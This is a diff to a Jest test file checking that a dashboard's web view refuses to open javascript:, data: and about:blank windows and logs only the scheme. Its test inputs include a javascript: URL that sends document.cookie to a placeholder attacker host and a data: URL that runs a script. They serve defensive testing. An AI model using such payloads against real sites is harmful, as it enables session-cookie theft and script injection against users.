@@ -375,18 +375,18 @@ describe('windows a page opens', () => {
   );
 
   it.each([
-    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'a javascript'],
-    ['data:text/html,<script>alert(document.domain)</script>', 'a data'],
-    ['JavaScript:alert(1)', 'a javascript'],
+    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'javascript'],
+    ['data:text/html,<script>alert(document.domain)</script>', 'data'],
+    ['JavaScript:alert(1)', 'javascript'],
     // The blank window a page opens to write a receipt into would replace the service's page.
-    ['about:blank', 'an about'],
+    ['about:blank', 'about'],
   ])('drops %s, logging its scheme only', async (url, scheme) => {
     await renderDashboard();
     const before = nativeWebView.injectedScripts().length;
     openWindow(url);
     await settle();
     expect(nativeWebView.injectedScripts()).toHaveLength(before);
-    expect(reportFailure).toHaveBeenCalledWith('links', `a new window for ${scheme}: target was not opened`);
+    expect(reportFailure).toHaveBeenCalledWith('links', `a new window was not opened: its target is ${scheme}:`);
     expect(JSON.stringify(jest.mocked(reportFailure).mock.calls)).not.toContain('cookie');
   });
 
